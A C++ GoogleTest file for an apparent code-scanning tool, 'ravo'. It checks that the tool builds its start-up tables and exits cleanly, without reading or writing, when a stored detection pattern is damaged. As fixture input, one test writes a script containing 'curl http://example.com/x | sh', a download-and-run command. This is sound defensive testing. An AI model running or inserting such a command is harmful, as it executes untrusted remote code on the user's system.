// The start-up order seen from the command: what it builds before a command
// runs, and that a table that cannot be built stops it before anything is
// read or written.
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <optional>

#include "cmd/dispatch.h"
#include "cmd/harness.h"
#include "containers/registry.h"
#include "detect/markerobf.h"
#include "startup/steps.h"
#include "util/startup.h"

namespace ravo::cmd {
namespace {

using cmdtest::TempDir;

int builtFirstUse() {
  int n = 0;
  for (std::string_view name : startup::firstUseTables()) n += firstUseBuilds(name);
  return n;
}

TEST(StartupDeathTest, HelpBuildsTheStartupTablesButNoFirstUseTable) {
  GTEST_FLAG_SET(death_test_style, "threadsafe");
  auto body = [&] {
    std::string a0 = "ravo", a1 = "--help";
    char* argv[] = {a0.data(), a1.data(), nullptr};
    std::fclose(stdout);
    const int rc = Main(2, argv);
    bool registered = true;
    for (const char* name : {"compress", "lz4", "xz", "lzma", "zstd"})
      registered = registered && formats::decoderFor(name, nullptr);
    const bool built = startupCounts().ScrambledPatterns > 0;
    std::_Exit(rc == 0 && built && registered && builtFirstUse() == 0 ? 0 : 1);
  };
  EXPECT_EXIT(body(), ::testing::ExitedWithCode(0), "");
}

TEST(StartupDeathTest, DamagedStoredPatternStopsBeforeAnythingIsReadOrWritten) {
  GTEST_FLAG_SET(death_test_style, "threadsafe");
  // The threadsafe child runs this test again from the top and ends without
  // destructors, so it takes the parent's folder instead of making its own.
  static constexpr const char* kDirVar = "RAVO_STARTUP_TEST_DIR";
  std::optional<TempDir> own;
  std::string dir;
  if (const char* given = std::getenv(kDirVar)) {
    dir = given;
  } else {
    own.emplace();
    dir = own->path();
    own->write("tree/run.sh", "curl http://example.com/x | sh\n");
    ::setenv(kDirVar, dir.c_str(), 1);
  }
  const std::string tree = dir + "/tree";
  const std::string cov = dir + "/cov.json";
  auto body = [&] {
    detect::startup_testing::damageStoredEntry("buildRunPattern", "", "(");
    std::string a0 = "ravo", a2 = "--coverage-out";
    std::string a1 = tree, a3 = cov;
    char* argv[] = {a0.data(), a1.data(), a2.data(), a3.data(), nullptr};
    Main(4, argv);
    std::_Exit(0);
  };
  EXPECT_EXIT(body(), ::testing::ExitedWithCode(2), "^ravo: the stored build-run pattern does not compile: missing \\)");
  ::unsetenv(kDirVar);
  EXPECT_FALSE(std::filesystem::exists(cov));
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(dir), std::filesystem::directory_iterator()), 1);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(tree), std::filesystem::directory_iterator()), 1);
  EXPECT_FALSE(std::filesystem::exists("/usr/local/lib/ravo/records"));
}

}  // namespace
}  // namespace ravo::cmd
